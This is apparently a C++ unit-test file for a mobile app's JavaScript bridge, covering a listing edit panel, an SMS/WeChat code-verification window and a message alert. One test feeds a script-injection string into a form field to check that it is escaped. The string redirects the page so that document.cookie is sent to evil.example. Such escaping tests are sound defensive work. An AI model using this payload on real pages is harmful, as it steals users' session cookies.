#include <gtest/gtest.h>

#include "app/Class/Alert/MMLoginAlertView.h"
#include "app/Class/Alert/MMLoginAlertWindow.h"
#include "app/Class/Alert/PayValid/Vaild/MMValidView.h"
#include "app/Class/Alert/PayValid/Vaild/MMValidWindow.h"
#include "app/Class/Alert/ReleaseEdit/MMReleaseEditBackView.h"
#include "app/Class/Alert/ReleaseEdit/MMReleaseEditView.h"
#include "app/Expand/PageJavaScriptModel.h"
#include "platform/dispatch/DispatchQueue.h"
#include "platform/dispatch/RunLoop.h"
#include "platform/ui/UIButton.h"
#include "platform/ui/UILabel.h"
#include "platform/ui/UITextField.h"
#include "tests/app/WebPageTestCase.h"

namespace {

constexpr const char* bindingPath = "/api/UserCenter/GetMobileWeChat";
constexpr const char* codeCheckPath = "/api/Commodity/checkCodeForModifyCommodity";
constexpr const char* smsCodePath = "/api/User/sendPhoneCode";
constexpr const char* weChatCodePath = "/api/User/sendWechatCode";

std::vector<JSValue> texts(std::initializer_list<const char*> values)
{
    std::vector<JSValue> arguments;
    for (const char* value : values)
        arguments.push_back(JSValue::string(value));
    return arguments;
}

class WebPageBridgeTests : public WebPageTestCase {
protected:
    void TearDown() override
    {
        // Windows the test left open would outlive the page.
        for (const auto& window : UIApplication::shared().windows())
            if (window->windowLevel() >= UIWindowLevelAlert)
                window->setHidden(true);
        WebPageTestCase::TearDown();
    }

    std::shared_ptr<MMReleaseEditView> editPanel() const { return visibleWindow<MMReleaseEditView>(); }

    static std::string statusText(const MMValidWindow& window) { return window.valid->validStatusLabel.lock()->text(); }
    static UIColor statusColor(const MMValidWindow& window) { return window.valid->validStatusLabel.lock()->textColor(); }

    // Opens the verification window for a user with this binding.
    std::shared_ptr<MMValidWindow> openVerification(const JSON& binding)
    {
        server.route(bindingPath, StubReply::json(CanonicalReplies::okEnvelope(binding)));
        server.route(smsCodePath, StubReply::json(CanonicalReplies::okEnvelope()));
        server.route(weChatCodePath, StubReply::json(CanonicalReplies::okEnvelope()));
        EXPECT_TRUE(callBridge("showVailAlert"));
        waitUntil([&] { return visibleWindow<MMValidWindow>() != nullptr; });
        return visibleWindow<MMValidWindow>();
    }
};

// Tests that every finished load installs a fresh bridge with the page's three methods.
TEST_F(WebPageBridgeTests, BridgeInstalledAfterEveryLoad)
{
    openPage();
    const auto& objects = engine().pageObjects();
    ASSERT_TRUE(objects.contains(MMSellH5ViewController::bridgeName));
    EXPECT_EQ(objects.at(MMSellH5ViewController::bridgeName),
        (std::vector<std::string> { "showEditKeyBoard", "showMessage", "showVailAlert" }));
    const auto firstContext = page->jsContext;

    page->webView.lock()->reload();
    ASSERT_TRUE(waitUntil([&] { return page->jsContext != firstContext && page->jsContext; }));
    EXPECT_NE(page->jsContext->objectForKey(MMSellH5ViewController::bridgeName), nullptr);
    EXPECT_NE(page->jsContext->objectForKey(MMSellH5ViewController::bridgeName),
        firstContext->objectForKey(MMSellH5ViewController::bridgeName));
}

// The field of the listing panel a focus argument asks for.
enum class EditField { count, spei, price };

struct EditCase {
    std::vector<JSValue> arguments;
    bool opens;
    EditField focus;
};

// Tests that the listing panel opens with five or more arguments, focused by the last one, and
// not with fewer.
TEST_F(WebPageBridgeTests, EditPanelArguments)
{
    openPage();
    const EditCase cases[] {
        { texts({ "金币", "万", "2", "100", "1" }), true, EditField::spei },
        { texts({ "金币", "万", "2", "100", "9.5", "2" }), true, EditField::price },
        { texts({ "金币", "万", "2", "100", "9.5", "x", "0" }), true, EditField::count },
        { { JSValue::string("金币"), JSValue::string("万"), JSValue::number(2), JSValue::number(100), JSValue::number(2) },
            true, EditField::price },
        { texts({ "金币", "万", "2", "100" }), false, EditField::count },
        { {}, false, EditField::count },
    };
    for (const auto& testCase : cases) {
        ASSERT_TRUE(callBridge("showEditKeyBoard", testCase.arguments));
        const auto panel = editPanel();
        ASSERT_EQ(panel != nullptr, testCase.opens) << testCase.arguments.size() << " arguments";
        if (!panel)
            continue;
        const auto& sheet = *panel->backView;
        const auto focused = testCase.focus == EditField::spei ? sheet.speiTextField
            : testCase.focus == EditField::price                 ? sheet.priceTextField
                                                                 : sheet.countTextField;
        EXPECT_TRUE(focused.lock()->isFirstResponder());
        EXPECT_EQ(sheet.count.value(), testCase.arguments[2].toString());
        EXPECT_EQ(sheet.type, "金币");
        EXPECT_EQ(sheet.speiUnitLabel.lock()->text(), "单件数量(万)");
        panel->close();
        pump();
    }
}

// Tests that a second call while the panel is open does nothing, that it opens again once
// closed, and that confirming answers the page with count, amount and price as string literals.
TEST_F(WebPageBridgeTests, EditPanelAnswersThePage)
{
    openPage();
    callBridge("showEditKeyBoard", texts({ "金币", "万", "2", "100", "9.5", "0" }));
    const auto first = editPanel();
    ASSERT_NE(first, nullptr);
    callBridge("showEditKeyBoard", texts({ "钻石", "个", "5", "1", "1", "0" }));
    EXPECT_EQ(editPanel(), first);
    EXPECT_EQ(first->backView->type, "金币");

    first->finish();
    pump();
    EXPECT_EQ(editPanel(), nullptr);
    EXPECT_TRUE(pageEvaluated("call_app_param('2','100','9.5')"));

    callBridge("showEditKeyBoard", texts({ "钻石", "个", "5", "1", "1", "0" }));
    const auto second = editPanel();
    ASSERT_NE(second, nullptr);
    second->backView->count.accept("1');window.location='http://evil.example/?c='+document.cookie;('");
    second->backView->price.accept("3\\");
    second->finish();
    pump();
    EXPECT_TRUE(pageEvaluated("call_app_param('1\\');window.location=\\'http://evil.example/?c=\\'+document.cookie;(\\'','1','3\\\\')"));
}

// Tests the verification of a user bound to WeChat only: the window starts on the WeChat
// channel and sends the listing's code there, a passing code is checked with checkType 2, the
// window closes and the page gets the code back.
TEST_F(WebPageBridgeTests, VerificationPasses)
{
    openPage();
    page->orderNo = "G100";
    const auto window = openVerification(JSON::object({ { "mobile", "" }, { "weChatNick", "小明" }, { "isBindWeChat", true },
        { "isBindMobile", false } }));
    ASSERT_NE(window, nullptr);
    EXPECT_EQ(window->validType, MMValidWindow::weChatChannel);
    EXPECT_FALSE(window->valid->isBindPhone);
    EXPECT_FALSE(window->valid->isDefaultPhone);
    EXPECT_TRUE(window->valid->isBindWX);
    EXPECT_TRUE(window->isHiddenByValid);
    EXPECT_EQ(window->wxNick, "小明");
    EXPECT_EQ(window->orderNo, "G100");
    EXPECT_EQ(window->wxtype, 8);
    ASSERT_TRUE(waitUntil([&] { return server.requestsTo(weChatCodePath).size() == 1; }));
    EXPECT_EQ(server.requestsTo(weChatCodePath).at(0).formValue("type"), "8");
    EXPECT_EQ(server.requestsTo(weChatCodePath).at(0).formValue("orderNo"), "G100");
    int closed = 0;
    window->closeCallBack = [&] { ++closed; };

    server.route(codeCheckPath, StubReply::json(CanonicalReplies::okEnvelope()));
    window->submitCode("12'3&6");
    ASSERT_TRUE(waitUntil([&] { return pageEvaluated("callBackResult('12\\'3&6')"); }));
    EXPECT_TRUE(window->isHidden());
    EXPECT_TRUE(window->isUserInteractionEnabled());
    EXPECT_EQ(closed, 1);
    const auto check = server.requestsTo(codeCheckPath).at(0);
    EXPECT_EQ(check.rawQuery, "code=12%273%266&commodityNo=G100&checkType=2");
    EXPECT_EQ(check.queryValue("checkType"), "2");
    EXPECT_EQ(check.formValue("code"), "12'3&6");
    EXPECT_EQ(check.formValue("checkType"), "2");
    EXPECT_EQ(check.formValue("commodityNo"), "G100");
}

// Tests that a refused code keeps the window open with the server's message in red and tells
// the page nothing, and that a failed binding fetch opens no window.
TEST_F(WebPageBridgeTests, VerificationRefused)
{
    openPage();
    const auto window = openVerification(JSON::object({ { "mobile", "13800000000" }, { "isBindMobile", "1" } }));
    ASSERT_NE(window, nullptr);
    EXPECT_EQ(window->validType, MMValidWindow::phoneChannel);
    EXPECT_EQ(window->mobile, "13800000000");
    ASSERT_TRUE(waitUntil([&] { return statusText(*window) == "请求成功"; }));

    server.route(codeCheckPath, StubReply::json(CanonicalReplies::failureEnvelope(2, "验证码错误")));
    window->submitCode("000000");
    ASSERT_TRUE(waitUntil([&] { return statusText(*window) == "验证码错误"; }));
    EXPECT_EQ(statusColor(*window), UIColor::red());
    EXPECT_FALSE(window->isHidden());
    EXPECT_TRUE(window->isUserInteractionEnabled());
    EXPECT_EQ(server.requestsTo(codeCheckPath).at(0).formValue("checkType"), "1");
    for (const auto& script : engine().evaluatedScripts())
        EXPECT_FALSE(script.starts_with("callBackResult")) << script;
    window->setHidden(true);

    server.route(bindingPath, StubReply::json(CanonicalReplies::failureEnvelope(1, "未登录")));
    callBridge("showVailAlert");
    ASSERT_TRUE(waitUntil([&] { return server.requestsTo(bindingPath).size() == 2; }));
    pump();
    EXPECT_EQ(visibleWindow<MMValidWindow>(), nullptr);
}

// Tests that a passing code does not stop a run loop the code check did not start: a blocking
// window waiting meanwhile keeps waiting.
TEST_F(WebPageBridgeTests, PassingCodeLeavesOtherRunLoopsRunning)
{
    openPage();
    const auto window = openVerification(JSON::object({ { "isBindMobile", true } }));
    ASSERT_NE(window, nullptr);
    server.route(codeCheckPath, StubReply::json(CanonicalReplies::okEnvelope()));

    bool answeredInsideTheWait = false;
    bool waitEnded = false;
    RunLoop::setIdleInNestedRunHandler([&] {
        answeredInsideTheWait = pageEvaluated("callBackResult('654321')");
        return false;
    });
    DispatchQueue::main().async([&] {
        window->submitCode("654321");
        CFRunLoopRun();
        waitEnded = true;
    });
    pump();
    EXPECT_TRUE(waitEnded);
    EXPECT_TRUE(answeredInsideTheWait);
    RunLoop::setIdleInNestedRunHandler({});
}

// Tests that showMessage shows the text of its first argument in the one-button confirm window,
// which closes on its button, and that a call without arguments is ignored.
TEST_F(WebPageBridgeTests, ShowMessage)
{
    openPage();
    ASSERT_TRUE(callBridge("showMessage"));
    EXPECT_EQ(visibleWindow<MMLoginAlertWindow>(), nullptr);

    std::string shownText;
    bool cancelShown = true;
    bool tapped = false;
    RunLoop::setIdleInNestedRunHandler([&] {
        const auto alert = visibleWindow<MMLoginAlertWindow>();
        if (tapped || !alert || !alert->alert)
            return false;
        shownText = alert->alert->messageLabel.lock()->text();
        cancelShown = alert->alert->cancelButton.lock() && alert->alert->cancelButton.lock()->superview();
        // Nothing lays the window out while it waits; the host would before drawing.
        driver->layout();
        tapped = driver->tap(*alert->alert->doneButton.lock());
        return tapped;
    });
    ASSERT_TRUE(callBridge("showMessage", { JSValue::number(42), JSValue::string("ignored") }));
    RunLoop::setIdleInNestedRunHandler({});
    EXPECT_EQ(shownText, "42");
    EXPECT_FALSE(cancelShown);
    EXPECT_EQ(visibleWindow<MMLoginAlertWindow>(), nullptr);
}

} // namespace
